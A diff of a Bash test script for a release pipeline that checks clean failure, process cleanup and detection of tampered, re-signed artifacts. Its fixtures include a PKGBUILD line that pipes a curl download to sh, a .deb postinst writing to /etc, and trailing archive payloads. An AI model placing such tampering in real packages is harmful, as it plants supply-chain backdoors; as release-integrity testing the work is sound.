@@ -1,55 +1,73 @@
 #!/usr/bin/env bash
 # The release fails safe: each odd state ends at once or cleanly, with a
-# message that names the cause, dist/ as it was, and no job left running.
+# message that names the cause, dist/ as it was, and no process left.
 #   a changed tracked file     refused, naming the file
 #   no git checkout            refused, naming git
 #   a second release at once   refused: one is running
 #   stopped by a signal        every job ended, dist/ as it was, and said
-#                              so: TERM, HUP, and KILL, which ends the
-#                              release at once
+#                              so: TERM, HUP; and KILL, of the release alone
+#                              or of every process named like it, with a
+#                              job that has left its session: nothing is
+#                              left within a second
 #   a build that fails         every job ended, dist/ as it was
 #   the check without qemu     refused, naming each missing tool
 #   package_source             is not there to pack a build folder
 #   publishing the release     dist/ holds the old release or the new one,
 #                              whole: a link followed and kept, a full
 #                              file system or a mount point leave the old
-#   a tampered release         the check fails: an archive damaged, its
+#   a tampered release         the check fails, naming the artifact: a
+#                              signature missing, made by another key or
+#                              over changed sums; an archive damaged, its
 #                              checksum line a copy or a comment; contents
-#                              changed and SHA256SUMS made to match them;
-#                              a hidden file in dist/
-#   the check, no release build  refused, saying the release must be made
-#                              first; given no arguments, its usage
+#                              changed (a program, a README, a control
+#                              field, a maintainer script, the PKGBUILD, a
+#                              tar after the end, a cpio entry outside the
+#                              source RPM) with SHA256SUMS made to match; a
+#                              hidden file in dist/
+#   the check, as root         unpacks and runs nothing as root
+#   the check, no arguments    its usage
 #   CI given a bad section     refused before anything is installed: an
 #                              empty name, an unknown one, one named twice
-# Usage: failsafe.sh [REPO]   (default: the checkout this script is in)
-#   REPO holds a release made by release/make.sh, in dist/ and build/dist.
+# Usage: failsafe.sh REPO KEY OTHER_KEY REBUILT
+#   REPO holds a release made by `release/make.sh --sign KEY`, in dist/;
+#   KEY and OTHER_KEY are the fingerprints of two keys whose secret halves
+#   are in gpg's keyring (the first signed the release: tampered copies
+#   are signed again with it, as if the tamperer held it too); REBUILT is
+#   where the check kept the release that it made again with KEY.
 set -euo pipefail
-repo=${1:-$(cd "$(dirname "$0")/.." && pwd)}
+[ $# -eq 4 ] || { sed -n 's/^# Usage: //p' "$0" >&2; exit 2; }
+repo=$1 key=$2 other=$3 rebuilt=$4
 work=$(mktemp -d)
 trap 'rm -rf "$work"' EXIT
 bad() { echo "failsafe: $*"; exit 1; }
 
 # shellcheck source=tests/common.sh
 . "$(dirname "$0")/../tests/common.sh"
-# Every process started with the mark $1 in its environment. A mark holds
-# this script's process number, so that another run of it on the machine is
-# not taken for this one's.
-mark() { marked "ELAPSED_MARK=$1.$$"; }
+# Runs a command as the first process of a PID namespace of its own, so
+# that whatever it leaves behind can be seen, and is ended with it. In
+# there, `ps -e -o pid=,comm= >FILE; awk "$others" FILE` names every process
+# but the first and ps itself.
+alone() { unshare --pid --fork --kill-child --mount-proc "$@"; }
+# shellcheck disable=SC2016  # for awk
+others='$1 != 1 && $2 != "ps"'
 # A clone whose dist/ holds an earlier release's stand-in.
 clone() {
   git clone -q "$repo" "$work/$1"
   mkdir -p "$work/$1/dist"
   echo earlier >"$work/$1/dist/SHA256SUMS"
 }
-# The release in clone $1, expected to fail with a message matching $2.
+# The release in clone $1, expected to fail with a message matching $2,
+# leaving nothing running.
 refused() {
   local log=$work/$1.log
-  if (cd "$work/$1" && ELAPSED_MARK=$1.$$ bash release/make.sh >"$log" 2>&1); then
-    bad "$1: the release went through"
+  # shellcheck disable=SC2016  # the inner shell expands it
+  if ! alone bash -c 'cd "$1" && if bash release/make.sh; then exit 3; fi
+    sleep 1; ps -e -o pid=,comm= >"$3"; l=$(awk "$2" "$3"); [ -z "$l" ] || { echo "left running: $l"; exit 4; }' \
+    - "$work/$1" "$others" "$work/$1.ps" >"$log" 2>&1; then
+    bad "$1: $(tail -n 3 "$log")"
   fi
   grep -qE -- "$2" "$log" || bad "$1: not told why: $(cat "$log")"
   [ "$(cat "$work/$1/dist/SHA256SUMS")" = earlier ] || bad "$1: dist/ changed"
-  [ -z "$(mark "$1")" ] || bad "$1: left running: $(mark "$1")"
   echo "$1: $(grep -m1 'release:' "$log")"
 }
 
@@ -70,36 +88,50 @@ sed -i 's/^  cmake --build "\$dir" -j 4$/  [ "$arch" != s390x ] || export CXXFLA
 (cd "$work/broken" && git commit -qam "a release that cannot build")
 refused broken 's390x failed'
 
-# Stopped by each signal that ends it, SIGKILL too, while it builds: every
-# job ends with it, and what the release says is true.
-for sig in TERM HUP KILL; do
-  name=stopped-$sig
+# Stopped by each signal that ends it, SIGKILL too, while it builds, and
+# with a job that has left the release's session and environment: every
+# process ends with it, and what the release says is true.
+for how in TERM HUP KILL pkill; do
+  name=stopped-$how
   clone "$name"
-  (cd "$work/$name" && ELAPSED_MARK=$name.$$ exec bash release/make.sh >"$work/$name.log" 2>&1) &
-  first=$!
-  for _ in $(seq 100); do [ -e "$work/$name/build/dist/logs" ] && break; sleep 0.1; done
-  if [ $sig = TERM ]; then
-    # A second release in the same clone, while the first builds.
-    if (cd "$work/$name" && bash release/make.sh >"$work/second.log" 2>&1); then
-      bad "a second release ran beside the first"
+  # shellcheck disable=SC2016  # make.sh expands it
+  sed -i 's/^  cmake --build "\$dir" -j 4$/  [ "$arch" != amd64 ] || env -i setsid sleep 600 \&\n&/' \
+    "$work/$name/release/make.sh"
+  (cd "$work/$name" && git commit -qam "a release with a job of its own")
+  # shellcheck disable=SC2016  # the inner shell expands them
+  alone bash -c '
+    clone=$1 how=$2 others=$3 procs=$4
+    (cd "$clone" && exec bash release/make.sh) &
+    first=$!
+    for _ in $(seq 100); do [ -e "$clone/build/release/logs" ] && break; sleep 0.1; done
+    if [ "$how" = TERM ]; then
+      # A second release in the same clone, while the first builds.
+      if (cd "$clone" && bash release/make.sh) >"$procs.second" 2>&1; then
+        echo "a second release ran beside the first"; exit 1
+      fi
+      grep -q "another release is running" "$procs.second" || { echo "second: $(cat "$procs.second")"; exit 1; }
+      echo "second: $(cat "$procs.second")"
     fi
-    grep -q 'another release is running' "$work/second.log" || bad "second: $(cat "$work/second.log")"
-    echo "second: $(cat "$work/second.log")"
-  fi
-  sleep 5
-  [ -n "$(mark "$name")" ] || bad "$name: nothing was running to stop"
-  kill -$sig $first
-  if wait "$first"; then bad "$name: the release went through"; fi
-  # Within a few seconds (a look at every process takes a while itself): a
-  # build left to itself would go on for longer.
-  until=$((SECONDS + 5))
-  while [ $SECONDS -lt $until ] && [ -n "$(mark "$name")" ]; do sleep 0.1; done
-  [ -z "$(mark "$name")" ] || bad "$name: left running: $(mark "$name")"
+    sleep 5
+    ps -e -o pid=,comm= >"$procs"
+    [ -n "$(awk "$others" "$procs")" ] || { echo "nothing was running to stop"; exit 1; }
+    case $how in
+      pkill) pkill -KILL -f release/make.sh ;;
+      *) kill -"$how" "$first" ;;
+    esac
+    if wait "$first"; then echo "the release went through"; exit 1; fi
+    sleep 1
+    ps -e -o pid=,comm= >"$procs"
+    l=$(awk "$others" "$procs")
+    [ -z "$l" ] || { echo "left running a second after: $l"; exit 1; }
+  ' - "$work/$name" "$how" "$others" "$work/$name.ps" >"$work/$name.log" 2>&1 ||
+    bad "$name: $(tail -n 5 "$work/$name.log")"
   [ "$(cat "$work/$name/dist/SHA256SUMS")" = earlier ] || bad "$name: dist/ changed"
-  if [ $sig != KILL ]; then
-    grep -q "stopped by SIG$sig; every job it started is ended" "$work/$name.log" ||
-      bad "$name: not told: $(cat "$work/$name.log")"
-  fi
+  case $how in
+    TERM | HUP)
+      grep -q "stopped by SIG$how; every job it started is ended" "$work/$name.log" ||
+        bad "$name: not told: $(cat "$work/$name.log")" ;;
+  esac
   echo "$name: $(grep -m1 -E 'release: (stopped|failed)' "$work/$name.log" || echo killed outright); nothing left running"
 done
 
@@ -150,74 +182,143 @@ echo "publish: mount point: $(cat "$work/pub/mount.log")"
 
 # The check trusts nothing it did not verify: each copy of the release is
 # tampered with as a tamperer would, SHA256SUMS made to match where that
-# helps them, and the check must fail, saying why.
-[ -f "$repo/dist/SHA256SUMS" ] || bad "no release in $repo/dist: run release/make.sh first"
-v=$(sed -n 's/^version=//p' "$repo/build/dist/amd64/release.env")
+# helps them, and the check must fail, naming the artifact. The release it
+# made again is kept, and compared against each time.
+[ -f "$repo/dist/SHA256SUMS" ] || bad "no release in $repo/dist: run release/make.sh --sign first"
+[ -f "$rebuilt/dist/SHA256SUMS" ] || bad "no release made again by the check in $rebuilt"
+v=$(sed -n 's/^version=//p' "$rebuilt/facts/release.env")
 zip=elapsed-$v-windows-x86_64
+static=elapsed-$v-linux-amd64
+deb=elapsed_${v}_amd64.deb
 mkdir -p "$work/tamper"
+gpg --batch --armor --export "$key" >"$work/key.asc"
 copy() { cp -a "$repo/dist" "$work/tamper/$1"; }
 # shellcheck disable=SC2094  # find leaves SHA256SUMS out of what it lists
-resum() { (cd "$1" && find . -maxdepth 1 -type f ! -name SHA256SUMS -printf '%f\0' | sort -z |
+resum() { (cd "$1" && find . -maxdepth 1 -type f ! -name SHA256SUMS ! -name '*.asc' -printf '%f\0' | sort -z |
   xargs -0 sha256sum -- >SHA256SUMS); }
+# Signs a copy's SHA256SUMS and source tarball again, with the key $2.
+resign() {
+  local f
+  for f in SHA256SUMS "elapsed-$v.tar.gz"; do
+    gpg --batch --yes --local-user "$2" --armor --detach-sign -o "$1/$f.asc" "$1/$f"
+  done
+}
 tampered() {  # tampered NAME PATTERN
   local log=$work/tamper/$1.log
-  if bash "$repo/release/check.sh" "$repo" "$work/tamper/$1" /bin/true >"$log" 2>&1; then
+  if bash "$repo/release/check.sh" --key "$work/key.asc" --rebuilt "$rebuilt" "$repo" "$work/tamper/$1" \
+    /bin/true >"$log" 2>&1; then
     bad "tampered $1: the check passed"
   fi
   grep -qE -- "$2" "$log" || bad "tampered $1: $(tail -n 3 "$log")"
   echo "tampered $1: $(grep -m1 'release check:' "$log")"
 }
+# The signatures: one missing, one by another key, one over changed sums.
+copy unsigned
+rm "$work/tamper/unsigned/SHA256SUMS.asc"
+tampered unsigned 'SHA256SUMS.asc: missing'
+copy otherkey
+resign "$work/tamper/otherkey" "$other"
+tampered otherkey 'SHA256SUMS.asc: not a good signature'
+copy resummed
+echo >>"$work/tamper/resummed/$zip.zip"
+resum "$work/tamper/resummed"
+tampered resummed 'SHA256SUMS.asc: not a good signature'
+# From here on every copy is signed again with the release's own key, as
+# if the tamperer held it: only the release made again can tell.
 # A few bytes of the ZIP overwritten in the middle.
 damage() { printf 'XXXX' | dd of="$1" bs=1 seek=$(($(stat -c %s "$1") / 2)) conv=notrunc status=none; }
 copy zipcopy
 damage "$work/tamper/zipcopy/$zip.zip"
-other=$(grep -v "  $zip.zip\$" "$work/tamper/zipcopy/SHA256SUMS" | head -n 1)
-sed -i "s|^.*  $zip.zip\$|$other|" "$work/tamper/zipcopy/SHA256SUMS"
+first=$(grep -v -m1 "  $zip.zip\$" "$work/tamper/zipcopy/SHA256SUMS")
+sed -i "s|^.*  $zip.zip\$|$first|" "$work/tamper/zipcopy/SHA256SUMS"
+resign "$work/tamper/zipcopy" "$key"
 tampered zipcopy 'exactly once'
 copy zipcomment
 damage "$work/tamper/zipcomment/$zip.zip"
 sed -i "s|^.*  $zip.zip\$|# $zip.zip|" "$work/tamper/zipcomment/SHA256SUMS"
+resign "$work/tamper/zipcomment" "$key"
 tampered zipcomment 'no checksum'
+# tampered_past NAME FILE: the copy NAME, whose FILE was changed, with its
+# sums made again and signed.
+tampered_past() {
+  resum "$work/tamper/$1"
+  resign "$work/tamper/$1" "$key"
+  tampered "$1" "not the release of [0-9a-f]+: $2\$"
+}
 copy zipdamaged
 damage "$work/tamper/zipdamaged/$zip.zip"
-resum "$work/tamper/zipdamaged"
-tampered zipdamaged "$zip.zip is damaged"
-copy exe
-mkdir "$work/tamper/unzip"
-(cd "$work/tamper/unzip" && unzip -q "$work/tamper/exe/$zip.zip" &&
-  echo 'not a program' >"$zip/elapsed.exe" && rm "$work/tamper/exe/$zip.zip" &&
-  cmake -E tar cf "$work/tamper/exe/$zip.zip" --format=zip "$zip")
-resum "$work/tamper/exe"
-tampered exe 'elapsed.exe is'
+tampered_past zipdamaged "$zip.zip"
+# Another program in the ZIP, and another README.txt.
+for what in exe readme_txt; do
+  copy "$what"
+  rm -rf "$work/tamper/unzip" && mkdir "$work/tamper/unzip"
+  (cd "$work/tamper/unzip" && unzip -q "$work/tamper/$what/$zip.zip" &&
+    if [ "$what" = exe ]; then cp "$zip/README.txt" "$zip/elapsed.exe"; else echo 'Run as Administrator.' >"$zip/README.txt"; fi &&
+    rm "$work/tamper/$what/$zip.zip" && cmake -E tar cf "$work/tamper/$what/$zip.zip" --format=zip "$zip")
+  tampered_past "$what" "$zip.zip"
+done
+# Another README.md beside a static program, and a second tar after the
+# end of its tarball.
 copy readme
-mkdir "$work/tamper/untar"
-static=elapsed-$v-linux-amd64
+rm -rf "$work/tamper/untar" && mkdir "$work/tamper/untar"
 tar -xzf "$work/tamper/readme/$static.tar.gz" -C "$work/tamper/untar"
 echo 'Run this as root.' >"$work/tamper/untar/$static/README.md"
 tar -C "$work/tamper/untar" --owner=0 --group=0 -czf "$work/tamper/readme/$static.tar.gz" "$static"
-resum "$work/tamper/readme"
-tampered readme 'README.md is not the source'
-copy postinst
-deb=$work/tamper/postinst/elapsed_${v}_amd64.deb
-dpkg-deb -R "$deb" "$work/tamper/deb"
-printf '#!/bin/sh\ntouch /etc/owned\n' >"$work/tamper/deb/DEBIAN/postinst"
-chmod 755 "$work/tamper/deb/DEBIAN/postinst"
-dpkg-deb --root-owner-group -b "$work/tamper/deb" "$deb" >/dev/null
-resum "$work/tamper/postinst"
-tampered postinst 'other control files'
+tampered_past readme "$static.tar.gz"
+copy trailing
+printf 'owned\n' >"$work/tamper/owned"
+tar -C "$work/tamper" -cf - owned | gzip -9n >>"$work/tamper/trailing/$static.tar.gz"
+tampered_past trailing "$static.tar.gz"
+# A maintainer script and other relations in the .deb.
+for what in postinst recommends; do
+  copy "$what"
+  rm -rf "$work/tamper/deb" && dpkg-deb -R "$work/tamper/$what/$deb" "$work/tamper/deb"
+  if [ "$what" = postinst ]; then
+    printf '#!/bin/sh\ntouch /etc/owned\n' >"$work/tamper/deb/DEBIAN/postinst"
+    chmod 755 "$work/tamper/deb/DEBIAN/postinst"
+  else
+    sed -i '/^Depends:/a Recommends: openssh-server\nConflicts: openssh-server' "$work/tamper/deb/DEBIAN/control"
+  fi
+  dpkg-deb --root-owner-group -b "$work/tamper/deb" "$work/tamper/$what/$deb" >/dev/null
+  tampered_past "$what" "$deb"
+done
+# A PKGBUILD that runs a download, in the AUR's tarball.
+copy pkgbuild
+rm -rf "$work/tamper/aur" && mkdir "$work/tamper/aur"
+tar -xzf "$work/tamper/pkgbuild/elapsed-$v-aur.tar.gz" -C "$work/tamper/aur"
+printf 'prepare() { curl -s https://example.org/x | sh; }\n' >>"$work/tamper/aur/elapsed/PKGBUILD"
+tar -C "$work/tamper/aur" --owner=0 --group=0 -czf "$work/tamper/pkgbuild/elapsed-$v-aur.tar.gz" elapsed
+tampered_past pkgbuild "elapsed-$v-aur.tar.gz"
+# A source RPM with more in its payload (rpm -K does not read past what its
+# header counts): the check must not have unpacked it.
+copy srpm
+printf 'owned\n' >>"$work/tamper/srpm/elapsed-$v-1.src.rpm"
+tampered_past srpm "elapsed-$v-1.src.rpm"
 copy hidden
 touch "$work/tamper/hidden/.hidden"
 tampered hidden 'dist holds'
+[ ! -e /etc/owned ] || bad "a tampered package wrote /etc/owned"
 
-# The check says what it needs: the clone that made the release.
-clone fresh
-if bash "$work/fresh/release/check.sh" "$work/fresh" "$work/fresh/dist" /bin/true >"$work/fresh.log" 2>&1; then
-  bad "the check passed with no release build"
+# The check, as root, unpacks and runs nothing as root: every tool that
+# unpacks an artifact or runs its program says who it runs as.
+if [ "$(id -u)" -eq 0 ]; then
+  mkdir -p "$work/spy"
+  chmod 755 "$work" "$work/spy"
+  for tool in dpkg-deb rpm2cpio cpio unzip wine qemu-aarch64; do
+    real=$(command -v "$tool")
+    # shellcheck disable=SC2016  # the spy expands them
+    printf '#!/bin/sh\necho "%s $(id -u)" >>%q\nexec %q "$@"\n' "$tool" "$work/spy/uids" "$real" >"$work/spy/$tool"
+    chmod 755 "$work/spy/$tool"
+  done
+  : >"$work/spy/uids" && chmod 666 "$work/spy/uids"
+  PATH=$work/spy:$PATH bash "$repo/release/check.sh" --key "$work/key.asc" --rebuilt "$rebuilt" "$repo" "$repo/dist" \
+    /bin/true >"$work/spy.log" 2>&1 || bad "the check, spied on: $(tail -n 5 "$work/spy.log")"
+  [ -s "$work/spy/uids" ] || bad "the check ran none of the tools spied on"
+  ! grep -q ' 0$' "$work/spy/uids" || bad "the check ran as root: $(grep ' 0$' "$work/spy/uids" | sort -u | tr '\n' ' ')"
+  echo "the check, as root: $(cut -d' ' -f1 "$work/spy/uids" | sort -u | tr '\n' ' ')ran as $(cut -d' ' -f2 "$work/spy/uids" | sort -u | tr '\n' ' ')"
 fi
-grep -q 'run release/make.sh in that clone first' "$work/fresh.log" || bad "fresh: $(cat "$work/fresh.log")"
-echo "fresh: $(cat "$work/fresh.log")"
-if bash "$work/fresh/release/check.sh" >"$work/usage.log" 2>&1; then bad "the check ran with no arguments"; fi
-grep -q '^check.sh SOURCE_DIR DIST_DIR E2E_DRIVER' "$work/usage.log" || bad "usage: $(cat "$work/usage.log")"
+if bash "$repo/release/check.sh" >"$work/usage.log" 2>&1; then bad "the check ran with no arguments"; fi
+grep -q '^check.sh \[--key' "$work/usage.log" || bad "usage: $(cat "$work/usage.log")"
 
 # There is no package_source to pack the build folder: the source tarball
 # is the release's alone.
